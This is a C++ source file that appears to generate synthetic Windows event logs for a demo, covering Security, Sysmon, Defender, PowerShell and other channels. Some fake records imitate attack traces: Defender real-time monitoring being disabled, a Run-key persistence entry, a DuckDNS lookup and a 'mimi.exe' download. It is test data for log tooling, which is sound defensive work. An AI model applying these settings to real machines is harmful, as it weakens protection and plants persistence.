         {"Detection Time", "2026-12-01T10:22:41.310Z"}, {"Threat Name", threat}, {"Severity Name", r.Pick({"Severe", "High", "Low"})},
         {"Category Name", r.Pick({"Trojan", "Tool", "Potentially Unwanted Software"})},
         {"Path", "file:_C:\\Users\\" + r.Pick(kUsers) + "\\Downloads\\" + r.Pick({"invoice_2026.zip", "setup.exe", "mimi.exe"})},
         {"Detection User", c.domain + "\\" + r.Pick(kUsers)}, {"Action Name", r.Pick({"Quarantine", "Remove", "Not Applicable"})}};
}
void DefenderSignature(Random& r, const Context&, Data& d) {
    d = {{"Product Name", "Microsoft Defender Antivirus"}, {"Current Signature Version", "1.421." + Num(r.Between(1000, 2000)) + ".0"},
         {"Signature Type", "AntiVirus"}, {"Update Type", "Delta"}, {"Current Engine Version", "1.1.24090.11"}};
}
void DefenderConfig(Random& r, const Context&, Data& d) {
    // Old Value and New Value hold a full registry path, an equals sign and the data in one
    // string. Most of the variation is in New Value, which may name another setting than the old
    // one.
    d = {{"Product Name", "Microsoft Defender Antivirus"}, {"Old Value", "HKLM\\SOFTWARE\\Microsoft\\Windows Defender\\Real-Time Protection\\DisableRealtimeMonitoring = 0x0"},
         {"New Value", r.Chance(20) ? "HKLM\\SOFTWARE\\Microsoft\\Windows Defender\\Real-Time Protection\\DisableRealtimeMonitoring = 0x1" : "HKLM\\SOFTWARE\\Microsoft\\Windows Defender\\Scan\\AvgCPULoadFactor = 0x32"}};
}

// ---- Sysmon ----
void SysmonProcess(Random& r, const Context& c, Data& d) {
    std::string image = r.Pick(kProcesses);
    // Process ids are decimal here, while the Security generators write them in hexadecimal
    // through Pid. LogonId stays hexadecimal in both. UtcTime uses a space and has no zone suffix,
    // so it needs different parsing from the T and Z form in the Defender events.
    d = {{"RuleName", "-"}, {"UtcTime", "2026-12-01 10:22:41.310"}, {"ProcessGuid", Guid(r)}, {"ProcessId", Num(r.Between(1000, 16000))},
         {"Image", image}, {"FileVersion", "10.0.19041.1"}, {"Description", "Windows Command Processor"}, {"Product", "Microsoft® Windows® Operating System"},
         {"Company", "Microsoft Corporation"}, {"OriginalFileName", "Cmd.Exe"}, {"CommandLine", "\"" + image + "\""},
         {"CurrentDirectory", "C:\\Users\\" + r.Pick(kUsers) + "\\"}, {"User", c.domain + "\\" + r.Pick(kUsers)}, {"LogonGuid", Guid(r)},
         {"LogonId", LogonId(r)}, {"TerminalSessionId", "1"}, {"IntegrityLevel", r.Pick({"Medium", "High", "System"})},
         {"Hashes", "SHA256=B99D114B267FFD068C3289199B6DF95C9B9D0A1CF4E0A8E6E3B5E35D37B1B8C3"}, {"ParentProcessGuid", Guid(r)},
         {"ParentProcessId", Num(r.Between(500, 9000))}, {"ParentImage", "C:\\Windows\\explorer.exe"}, {"ParentCommandLine", "C:\\Windows\\Explorer.EXE"}, {"ParentUser", c.domain + "\\alice"}};
}
void SysmonNetwork(Random& r, const Context& c, Data& d) {
    // The source is constant because the events are recorded on one machine. Address, host name
    // and port of the destination are separate draws.
    d = {{"RuleName", "-"}, {"UtcTime", "2026-12-01 10:22:41.310"}, {"ProcessGuid", Guid(r)}, {"ProcessId", Num(r.Between(1000, 16000))},
         {"Image", r.Pick(kProcesses)}, {"User", c.domain + "\\" + r.Pick(kUsers)}, {"Protocol", "tcp"}, {"Initiated", "true"},
         {"SourceIsIpv6", "false"}, {"SourceIp", "10.20.1.57"}, {"SourceHostname", "WKS-0417.corp.contoso.com"}, {"SourcePort", Num(r.Between(49152, 65535))},
         {"SourcePortName", "-"}, {"DestinationIsIpv6", "false"}, {"DestinationIp", r.Pick({"10.20.0.10", "52.96.165.2", "140.82.121.4", "10.20.9.14"})},
         {"DestinationHostname", r.Pick({"DC01.corp.contoso.com", "outlook.office365.com", "github.com", "-"})}, {"DestinationPort", r.Pick({"443", "445", "389", "8080"})}, {"DestinationPortName", "-"}};
}
void SysmonFile(Random& r, const Context&, Data& d) {
    // The user name is drawn twice, once for the profile directory and once for User. The domain
    // is the literal CORP here, as in the registry and DNS generators, so it does not follow
    // Context.
    d = {{"RuleName", "-"}, {"UtcTime", "2026-12-01 10:22:41.310"}, {"ProcessGuid", Guid(r)}, {"ProcessId", Num(r.Between(1000, 16000))},
         {"Image", r.Pick(kProcesses)}, {"TargetFilename", "C:\\Users\\" + r.Pick(kUsers) + "\\AppData\\Local\\Temp\\" + r.Pick({"tmp4F2A.tmp", "setup_log.txt", "x.bin", "report.xlsx"})},
         {"CreationUtcTime", "2026-12-01 10:22:41.310"}, {"User", "CORP\\" + r.Pick(kUsers)}};
}
void SysmonRegistry(Random& r, const Context&, Data& d) {
    // The key path names a user hive by SID. That SID is literal text and is not produced by Sid.
    // Details keeps the quotes around the program path, with the argument after them.
    d = {{"RuleName", "T1547.001"}, {"EventType", "SetValue"}, {"UtcTime", "2026-12-01 10:22:41.310"}, {"ProcessGuid", Guid(r)},
         {"ProcessId", Num(r.Between(1000, 16000))}, {"Image", r.Pick(kProcesses)},
         {"TargetObject", "HKU\\S-1-5-21-3623811015-3361044348-30300820-1106\\Software\\Microsoft\\Windows\\CurrentVersion\\Run\\" + std::string(r.Pick({"OneDrive", "ContosoAgent", "Updater"}))},
         {"Details", "\"C:\\Users\\Public\\updater.exe\" /background"}, {"User", "CORP\\" + r.Pick(kUsers)}};
}
void SysmonDns(Random& r, const Context&, Data& d) {
    // QueryResults packs all answers into one string, each ended by a semicolon, with the IPv4
    // answer written as an IPv6-mapped address.
    d = {{"RuleName", "-"}, {"UtcTime", "2026-12-01 10:22:41.310"}, {"ProcessGuid", Guid(r)}, {"ProcessId", Num(r.Between(1000, 16000))},
         {"QueryName", r.Pick({"outlook.office365.com", "login.microsoftonline.com", "wpad.corp.contoso.com", "x7f3k2.duckdns.org"})},
         {"QueryStatus", "0"}, {"QueryResults", "type:  5 outlook.ha.office365.com;::ffff:52.96.165.2;"}, {"Image", r.Pick(kProcesses)}, {"User", "CORP\\" + r.Pick(kUsers)}};
}

// ---- BitLocker (restricted) ----
void BitLockerEvent(Random& r, const Context&, Data& d) {
    // The literal already ends with an opening brace, so substr(1) drops only the brace at the
    // front of the Guid text and keeps the closing one. The result has the form \\?\Volume{...}
    // with balanced braces.
    d = {{"VolumeName", "C:"}, {"VolumeMountPoint", "\\\\?\\Volume{" + Guid(r).substr(1)}, {"ProtectorGUID", Guid(r)}, {"IdentificationGUID", Guid(r)}};
}

// ---- Forwarded events (carry RenderingInfo) ----
void ForwardedLogon(Random& r, const Context&, Data& d) {
    std::string user = r.Pick(kUsers);
    // A short subset of the fields that Logon writes. It serves both the successful and the failed
    // row of ForwardedEvents, whose difference lies in id, keywords and message.
    d = {{"TargetUserName", user}, {"TargetDomainName", "CORP"}, {"LogonType", "3"}, {"IpAddress", "10.20.1." + Num(r.Between(2, 250))}};
}

// Builds one row of a channel. The defaults are ordered by how often they are needed, so setting a
// later one means spelling out those before it: a row ending in "2, 1, -1, 15" has task 2, version
// 1, no qualifiers and opcode 15. The id is unsigned and 16 bits wide, which ids such as 53504
// need.
EventKind K(std::string provider, std::string guid, std::uint16_t id, std::uint8_t level, std::uint64_t keywords, int weight,
            void (*data)(Random&, const Context&, Data&), std::uint16_t task = 0, std::uint8_t version = 0, int qualifiers = -1,
            std::uint8_t opcode = 0) {
    // The fields message and eventSourceName are not parameters. They keep their defaults unless C
    // or DemoChannels sets them afterwards.
    EventKind k;
    k.provider = std::move(provider);
    k.providerGuid = std::move(guid);
    k.eventId = id;
    k.level = level;
    k.keywords = keywords;
    k.weight = weight;
    // A plain function pointer, so a generator needs exactly this signature and cannot be a lambda
    // with captures. That is why unused parameters stay in the generators' signatures.
    k.data = data;
    k.task = task;
    k.version = version;
    // The default -1 lies outside the unsigned 16-bit range of real qualifiers, so it can be told
    // apart from the 0 that several classic rows pass on purpose.
    k.qualifiers = qualifiers;
    k.opcode = opcode;
    return k;
}

// A classic source: qualifiers, the classic keyword, and the source name.
EventKind C(std::string provider, std::uint16_t id, std::uint8_t level, int qualifiers, int weight,
            void (*data)(Random&, const Context&, Data&), std::uint16_t category = 0, std::string guid = {}) {
    // The category is stored as the task, and the version is 0. Mind the argument order: C takes
    // qualifiers before the weight where K takes keywords. In the first Application row, 4 is the
    // level, 0x4000 the qualifiers, 6 the weight and 1 the category. The compiler would accept
    // swapped numbers.
    EventKind k = K(std::move(provider), std::move(guid), id, level, 0x80000000000000ull, weight, data, category, 0, qualifiers);
    // A source name is added only for providers that also have a GUID, such as Service Control
    // Manager. VSS passes none and gets no source name. The name is read from k because the
    // parameter has been moved from.
    if (!k.providerGuid.empty()) k.eventSourceName = k.provider;
    return k;
}

// For audits the outcome is carried by the keywords, not by the level: the audit rows below pass
// level 0 and one of these two values.
constexpr std::uint64_t kAuditSuccess = 0x8020000000000000ull;
constexpr std::uint64_t kAuditFailure = 0x8010000000000000ull;
// Used by both the Security and the ForwardedEvents plan, so forwarded logons name the same
// provider as local ones.
const char* kSecurityGuid = "{54849625-5478-4994-a5ba-3e3b0328c30d}";
const char* kEventlogGuid = "{fc65ddd8-d6ef-4962-83d5-6e5cfe9ce148}";

}  // namespace

// Creates the whole catalogue anew on each call and returns it by value, so a caller may change
// its copy. Every channel follows the same steps: name the plan, assign its kinds, then append it.
// The vector keeps the order in which the channels are appended.
std::vector<ChannelPlan> DemoChannels() {
    std::vector<ChannelPlan> v;

    // Designated initializers have to follow the order in which the members are declared. Members
    // not named here take the default from ChannelPlan.
    ChannelPlan app{.name = "Application", .classic = true, .count = 6000, .days = 35, .registerSources = true};
    // The weights are relative numbers within one channel and not percentages: these add up to 75.
    // The two ESENT rows share a generator and differ in id, level and category.
    app.kinds = {
        C(kDemoSource, 100, 4, 0x4000, 6, DemoStarted, 1), C(kDemoSource, 101, 4, 0x4000, 30, DemoProcessed, 1),
        C(kDemoSource, 200, 3, 0x8000, 6, DemoQueue, 3), C(kDemoSource, 300, 2, 0xC000, 3, DemoDbError, 2),
        C(kDemoSource, 400, 4, 0, 4, DemoSetting, 1),
        C("Application Error", 1000, 2, 0, 3, AppCrash, 100), C("Windows Error Reporting", 1001, 4, 0, 3, WerReport),
        C("MsiInstaller", 11707, 4, 0, 3, MsiInstall), C("VSS", 8224, 4, 0, 6, VssStopped),
        C("ESENT", 916, 4, 0, 5, EsentEvent, 1), C("ESENT", 455, 2, 0, 1, EsentEvent, 3),
        C(".NET Runtime", 1026, 2, 0, 1, DotNetError),
        C("Microsoft-Windows-Security-SPP", 16384, 4, 0x4000, 4, SppEvent, 0, "{e23b33b0-c8c9-472c-a5f9-f2bdfea0f156}"),
    };
    // push_back copies the plan, so kinds must be complete before this line. Later changes to the
    // local variable would not reach the result.
    v.push_back(app);

    // The largest count in the catalogue by far, more than ten times that of any other channel, so
    // it dominates the time and space that generation takes.
    ChannelPlan sec{.name = "Security", .classic = true, .count = 220000, .days = 28, .registerSources = true};
    // The weights add up to 102. The last two rows come from another provider than the audit rows
    // and use a nonzero level, so this channel mixes two providers.
    sec.kinds = {
        K("Microsoft-Windows-Security-Auditing", kSecurityGuid, 4624, 0, kAuditSuccess, 30, Logon, 12544, 2),
        K("Microsoft-Windows-Security-Auditing", kSecurityGuid, 4634, 0, kAuditSuccess, 24, Logoff, 12545),
        K("Microsoft-Windows-Security-Auditing", kSecurityGuid, 4672, 0, kAuditSuccess, 18, SpecialPrivileges, 12548),
        K("Microsoft-Windows-Security-Auditing", kSecurityGuid, 4688, 0, kAuditSuccess, 16, ProcessCreate, 13312, 2),
        K("Microsoft-Windows-Security-Auditing", kSecurityGuid, 4625, 0, kAuditFailure, 5, LogonFailed, 12544),
        K("Microsoft-Windows-Security-Auditing", kSecurityGuid, 4648, 0, kAuditSuccess, 3, ExplicitCredentials, 12544),
        K("Microsoft-Windows-Security-Auditing", kSecurityGuid, 4798, 0, kAuditSuccess, 3, GroupEnumerated, 13824),
        K("Microsoft-Windows-Security-Auditing", kSecurityGuid, 4720, 0, kAuditSuccess, 1, AccountCreated, 13824),
        K("Microsoft-Windows-Security-Auditing", kSecurityGuid, 4740, 0, kAuditSuccess, 1, Lockout, 13824),
        K("Microsoft-Windows-Eventlog", kEventlogGuid, 1102, 4, 0x4020000000000000ull, 0, LogCleared, 104, 0, -1, 0),
        K("Microsoft-Windows-Eventlog", kEventlogGuid, 1100, 4, 0x4020000000000000ull, 1, EventLogStarted, 103, 0, -1, 0),
    };
    v.push_back(sec);

    // Marked classic but without registerSources, as ForwardedEvents is. The Application,
    // Security, System and Windows PowerShell plans do set it.
    ChannelPlan setup{.name = "Setup", .classic = true, .count = 420, .days = 60};
    setup.kinds = {
        K("Microsoft-Windows-Servicing", "{bd12f3b8-fc40-4a61-a307-b7a013a069c1}", 1, 4, 0x8000000000000000ull, 4, Servicing, 1),
        K("Microsoft-Windows-Servicing", "{bd12f3b8-fc40-4a61-a307-b7a013a069c1}", 2, 4, 0x8000000000000000ull, 4, Servicing, 1),
        K("Microsoft-Windows-Servicing", "{bd12f3b8-fc40-4a61-a307-b7a013a069c1}", 4, 4, 0x8000000000000000ull, 1, Servicing, 1),
        K("Microsoft-Windows-WUSA", "{09608c12-c1da-4104-a6fe-b959cf57560a}", 3, 2, 0x8000000000000000ull, 1, Servicing),
    };
    v.push_back(setup);

    ChannelPlan sys{.name = "System", .classic = true, .count = 14000, .days = 30, .registerSources = true};
    // Shared by the five Service Control Manager rows. Passing it makes C fill in the event source
    // name too.
    const char* scm = "{555908d1-a6d7-4695-8e1e-26931d2012f4}";
    // Mixes classic rows made by C with rows made by K. The EventLog rows 6005 and 6006 have no
    // data and are told apart by their id alone.
    sys.kinds = {
        C("Service Control Manager", 7036, 4, 0x4000, 40, ServiceState, 0, scm), C("Service Control Manager", 7040, 4, 0x4000, 6, ServiceStartType, 0, scm),
        C("Service Control Manager", 7045, 4, 0x4000, 1, ServiceInstalled, 0, scm), C("Service Control Manager", 7000, 2, 0xC000, 2, ServiceFailed, 0, scm),
        C("Service Control Manager", 7023, 2, 0xC000, 1, ServiceFailed, 0, scm),
        K("Microsoft-Windows-Kernel-General", "{a68ca8b7-004f-d7b6-a698-07e2de0f1f5d}", 1, 4, 0x8000000000000010ull, 3, KernelTime, 5, 2),
        K("Microsoft-Windows-Kernel-General", "{a68ca8b7-004f-d7b6-a698-07e2de0f1f5d}", 12, 4, 0x8000000000000080ull, 2, KernelBoot, 1, 1),
        K("Microsoft-Windows-Kernel-Power", "{331c3b3a-2005-44c2-ac5e-77220c37d6b4}", 41, 1, 0x8000400000000002ull, 1, UnexpectedShutdown, 63, 8),
        C("EventLog", 6005, 4, 0x8000, 2, EventLogStarted), C("EventLog", 6006, 4, 0x8000, 2, EventLogStarted),
        C("EventLog", 6013, 4, 0x8000, 2, Uptime),
        K("Microsoft-Windows-Time-Service", "{06edcfeb-0fd0-4e53-acca-a6f8bbf81bcb}", 37, 4, 0x8000000000000000ull, 3, TimeSync),
        C("disk", 7, 2, 0xC004, 1, DiskBadBlock), C("Tcpip", 4199, 3, 0x8000, 1, TcpipConflict),
        C("Microsoft-Windows-DistributedCOM", 10016, 3, 0, 4, DcomPermission, 0, "{1b562e86-b7aa-4131-badc-b6f3a001407e}"),
        K("Microsoft-Windows-WindowsUpdateClient", "{945a8954-c147-4acd-923f-40c45405a658}", 19, 4, 0x8000000000000018ull, 3, UpdateInstalled, 1, 1),
        K("Microsoft-Windows-WindowsUpdateClient", "{945a8954-c147-4acd-923f-40c45405a658}", 20, 2, 0x8000000000000028ull, 1, UpdateInstalled, 1, 1),
    };
    v.push_back(sys);

    ChannelPlan fwd{.name = "ForwardedEvents", .type = 1, .classic = true, .count = 400, .days = 14};
    {
        // Built as a variable because K has no parameter for the message. The extra block keeps
        // the short names out of the rest of the function.
        EventKind k = K("Microsoft-Windows-Security-Auditing", kSecurityGuid, 4624, 0, kAuditSuccess, 3, ForwardedLogon, 12544, 2);
        // Forwarded events bring their rendered text with them. These two rows are the only ones
        // in the catalogue that set a message.
        k.message = "An account was successfully logged on.";
        EventKind f = K("Microsoft-Windows-Security-Auditing", kSecurityGuid, 4625, 0, kAuditFailure, 1, ForwardedLogon, 12544);
        f.message = "An account failed to log on.";
        // The braced list copies both rows, so their messages have to be set before this line.
        fwd.kinds = {k, f};
    }
    v.push_back(fwd);

    ChannelPlan wps{.name = "Windows PowerShell", .classic = true, .count = 2500, .days = 30, .registerSources = true};
    // No GUID is passed for this classic source, so these rows have no event source name. Rows 400
    // and 403 share PsEngine.
    wps.kinds = {C("PowerShell", 400, 4, 0, 5, PsEngine, 4), C("PowerShell", 403, 4, 0, 5, PsEngine, 4),
                 C("PowerShell", 600, 4, 0, 12, PsProvider, 6), C("PowerShell", 800, 4, 0, 8, PsPipeline, 8)};
    v.push_back(wps);

    // Used for the publisher of both PowerShell channels and for each of their rows, so the rows
    // and their channel cannot disagree about the provider.
    const char* ps = "{a0c1853b-5c40-4b15-8766-3cf1c58f985a}";
    ChannelPlan psop{.name = "Microsoft-Windows-PowerShell/Operational", .type = 1, .publisherGuid = ps,
                     .publisherName = "Microsoft-Windows-PowerShell", .count = 3500, .days = 30};
    // Event 4104 appears twice, with level 5 at weight 10 and level 3 at weight 2. Both use the
    // same generator, so the level says nothing about which script text was drawn.
    psop.kinds = {K("Microsoft-Windows-PowerShell", ps, 4104, 5, 0x0, 10, PsScriptBlock, 2, 1, -1, 15),
                  K("Microsoft-Windows-PowerShell", ps, 4104, 3, 0x0, 2, PsScriptBlock, 2, 1, -1, 15),
                  K("Microsoft-Windows-PowerShell", ps, 4103, 4, 0x0, 8, PsModule, 106, 1, -1, 20),
                  K("Microsoft-Windows-PowerShell", ps, 40961, 4, 0x0, 3, PsSession, 4, 1, -1, 1),
                  K("Microsoft-Windows-PowerShell", ps, 40962, 4, 0x0, 3, PsSession, 4, 1, -1, 2),
                  K("Microsoft-Windows-PowerShell", ps, 53504, 4, 0x0, 2, PsSession, 111, 1, -1, 10)};
    v.push_back(psop);

    // The type follows the kind of channel: 0 for the Admin channel, 1 for the Operational ones
    // and 2 for this Analytic one.
    ChannelPlan psan{.name = "Microsoft-Windows-PowerShell/Analytic", .type = 2, .publisherGuid = ps,
                     .publisherName = "Microsoft-Windows-PowerShell", .count = 800, .days = 3};
    psan.kinds = {K("Microsoft-Windows-PowerShell", ps, 7937, 5, 0x4000000000000000ull, 3, PsAnalytic, 64, 1),
                  K("Microsoft-Windows-PowerShell", ps, 7942, 5, 0x4000000000000000ull, 1, PsAnalytic, 64, 1),
                  K("Microsoft-Windows-PowerShell", ps, 32867, 4, 0x4000000000000000ull, 2, PsAnalytic, 0, 1)};
    v.push_back(psan);

    const char* ts = "{de7b24ea-73c8-4a09-985d-5bdadcfa9017}";
    ChannelPlan task{.name = "Microsoft-Windows-TaskScheduler/Operational", .type = 1, .publisherGuid = ts,
                     .publisherName = "Microsoft-Windows-TaskScheduler", .count = 9000, .days = 30};
    // The task number equals the event id in each of these rows. The opcode is 1 for rows 100 and
    // 200 and 2 for rows 102 and 201, while the last two rows leave it at 0.
    task.kinds = {K("Microsoft-Windows-TaskScheduler", ts, 100, 4, 0x8000000000000000ull, 10, TaskStarted, 100, 0, -1, 1),
                  K("Microsoft-Windows-TaskScheduler", ts, 102, 4, 0x8000000000000000ull, 10, TaskCompleted, 102, 0, -1, 2),
                  K("Microsoft-Windows-TaskScheduler", ts, 200, 4, 0x8000000000000000ull, 10, TaskAction, 200, 0, -1, 1),
                  K("Microsoft-Windows-TaskScheduler", ts, 201, 4, 0x8000000000000000ull, 10, TaskAction, 201, 2, -1, 2),
                  K("Microsoft-Windows-TaskScheduler", ts, 106, 4, 0x8000000000000000ull, 1, TaskRegistered, 106),
                  K("Microsoft-Windows-TaskScheduler", ts, 101, 2, 0x8000000000000000ull, 1, TaskStarted, 101)};
    v.push_back(task);

    const char* lsm = "{5d896912-022d-40aa-a3a8-4fa5515c76d7}";
    ChannelPlan rdl{.name = "Microsoft-Windows-TerminalServices-LocalSessionManager/Operational", .type = 1, .publisherGuid = lsm,
                    .publisherName = "Microsoft-Windows-TerminalServices-LocalSessionManager", .count = 1500, .days = 30};
    // Five session events share RdpLogon and therefore its fields. Row 40 has a reason code and
    // needs its own generator.
    rdl.kinds = {K("Microsoft-Windows-TerminalServices-LocalSessionManager", lsm, 21, 4, 0x1000000000000000ull, 4, RdpLogon),
                 K("Microsoft-Windows-TerminalServices-LocalSessionManager", lsm, 22, 4, 0x1000000000000000ull, 3, RdpLogon),
                 K("Microsoft-Windows-TerminalServices-LocalSessionManager", lsm, 23, 4, 0x1000000000000000ull, 3, RdpLogon),
                 K("Microsoft-Windows-TerminalServices-LocalSessionManager", lsm, 24, 4, 0x1000000000000000ull, 3, RdpLogon),
                 K("Microsoft-Windows-TerminalServices-LocalSessionManager", lsm, 25, 4, 0x1000000000000000ull, 2, RdpLogon),
                 K("Microsoft-Windows-TerminalServices-LocalSessionManager", lsm, 40, 4, 0x1000000000000000ull, 3, RdpDisconnect)};
    v.push_back(rdl);

    // One publisher with two channels: the Operational plan below and the Admin plan after it use
    // this GUID and the same publisher name, but different events.
    const char* rcm = "{c76baa63-ae81-421c-b425-340b4b24157f}";
    ChannelPlan rco{.name = "Microsoft-Windows-TerminalServices-RemoteConnectionManager/Operational", .type = 1, .publisherGuid = rcm,
                    .publisherName = "Microsoft-Windows-TerminalServices-RemoteConnectionManager", .count = 900, .days = 30};
    rco.kinds = {K("Microsoft-Windows-TerminalServices-RemoteConnectionManager", rcm, 1149, 4, 0x1000000000000000ull, 5, RdpAuth),
                 K("Microsoft-Windows-TerminalServices-RemoteConnectionManager", rcm, 261, 4, 0x1000000000000000ull, 4, RdpListener),
                 K("Microsoft-Windows-TerminalServices-RemoteConnectionManager", rcm, 1158, 4, 0x1000000000000000ull, 1, RdpAuth)};
    v.push_back(rco);

    ChannelPlan rca{.name = "Microsoft-Windows-TerminalServices-RemoteConnectionManager/Admin", .type = 0, .publisherGuid = rcm,
                    .publisherName = "Microsoft-Windows-TerminalServices-RemoteConnectionManager", .count = 120, .days = 30};
    rca.kinds = {K("Microsoft-Windows-TerminalServices-RemoteConnectionManager", rcm, 1057, 3, 0x4000000000000000ull, 2, RdpCert),
                 K("Microsoft-Windows-TerminalServices-RemoteConnectionManager", rcm, 1056, 4, 0x4000000000000000ull, 1, RdpCert)};
    v.push_back(rca);

    const char* wd = "{11cd958a-c507-4ef3-b3f2-5fd9dfbd2c78}";
    ChannelPlan def{.name = "Microsoft-Windows-Windows Defender/Operational", .type = 1, .publisherGuid = wd,
                    .publisherName = "Microsoft-Windows-Windows Defender", .count = 2500, .days = 30};
    // The detection rows 1116, 1117 and 1006 share one generator, so the action name in the data
    // is drawn independently of the event id.
    def.kinds = {K("Microsoft-Windows-Windows Defender", wd, 1000, 4, 0x8000000000000000ull, 4, DefenderScan),
                 K("Microsoft-Windows-Windows Defender", wd, 1001, 4, 0x8000000000000000ull, 4, DefenderScan),
                 K("Microsoft-Windows-Windows Defender", wd, 2000, 4, 0x8000000000000000ull, 8, DefenderSignature),
                 K("Microsoft-Windows-Windows Defender", wd, 1116, 3, 0x8000000000000000ull, 1, DefenderDetect),
                 K("Microsoft-Windows-Windows Defender", wd, 1117, 4, 0x8000000000000000ull, 1, DefenderDetect),
                 K("Microsoft-Windows-Windows Defender", wd, 5007, 4, 0x8000000000000000ull, 2, DefenderConfig),
                 K("Microsoft-Windows-Windows Defender", wd, 1006, 3, 0x8000000000000000ull, 1, DefenderDetect)};
    v.push_back(def);

    const char* sm = "{5770385f-c22a-43e0-bf4c-06f5698ffbd9}";
    ChannelPlan sysmon{.name = "Microsoft-Windows-Sysmon/Operational", .type = 1, .publisherGuid = sm,
                       .publisherName = "Microsoft-Windows-Sysmon", .count = 20000, .days = 21};
    // The task equals the event id in each row, while the version differs: 5 for ids 1, 3 and 22,
    // and 2 for ids 11 and 13.
    sysmon.kinds = {K("Microsoft-Windows-Sysmon", sm, 1, 4, 0x8000000000000000ull, 6, SysmonProcess, 1, 5),
                    K("Microsoft-Windows-Sysmon", sm, 3, 4, 0x8000000000000000ull, 8, SysmonNetwork, 3, 5),
                    K("Microsoft-Windows-Sysmon", sm, 11, 4, 0x8000000000000000ull, 6, SysmonFile, 11, 2),
                    K("Microsoft-Windows-Sysmon", sm, 13, 4, 0x8000000000000000ull, 3, SysmonRegistry, 13, 2),
                    K("Microsoft-Windows-Sysmon", sm, 22, 4, 0x8000000000000000ull, 8, SysmonDns, 22, 5)};
    v.push_back(sysmon);

    const char* bl = "{5d674230-ca9f-11da-a94d-0800200c9a66}";
    // The publisher name cannot be derived from the channel name here. In the other channels with
    // a publisher it is the part before the slash, but this one ends in -API. In channelAccess the
    // deny entry must stay first: entries are checked in order, and the 0x7 granted to SYSTEM and
    // the administrators includes the read bit 0x1 that the first entry denies.
    ChannelPlan bit{.name = "Microsoft-Windows-BitLocker/BitLocker Management", .type = 0, .publisherGuid = bl,
                    .publisherName = "Microsoft-Windows-BitLocker-API",
                    // Readable by no one: a deny-read entry for Everyone.
                    .channelAccess = "O:BAG:SYD:(D;;0x1;;;WD)(A;;0x7;;;SY)(A;;0x7;;;BA)", .count = 150, .days = 60};
    bit.kinds = {K("Microsoft-Windows-BitLocker-API", bl, 768, 4, 0x4000000000000000ull, 2, BitLockerEvent),
                 K("Microsoft-Windows-BitLocker-API", bl, 24620, 4, 0x4000000000000000ull, 1, BitLockerEvent),
                 K("Microsoft-Windows-BitLocker-API", bl, 796, 2, 0x4000000000000000ull, 1, BitLockerEvent)};
    v.push_back(bit);
    return v;
}

}  // namespace demo
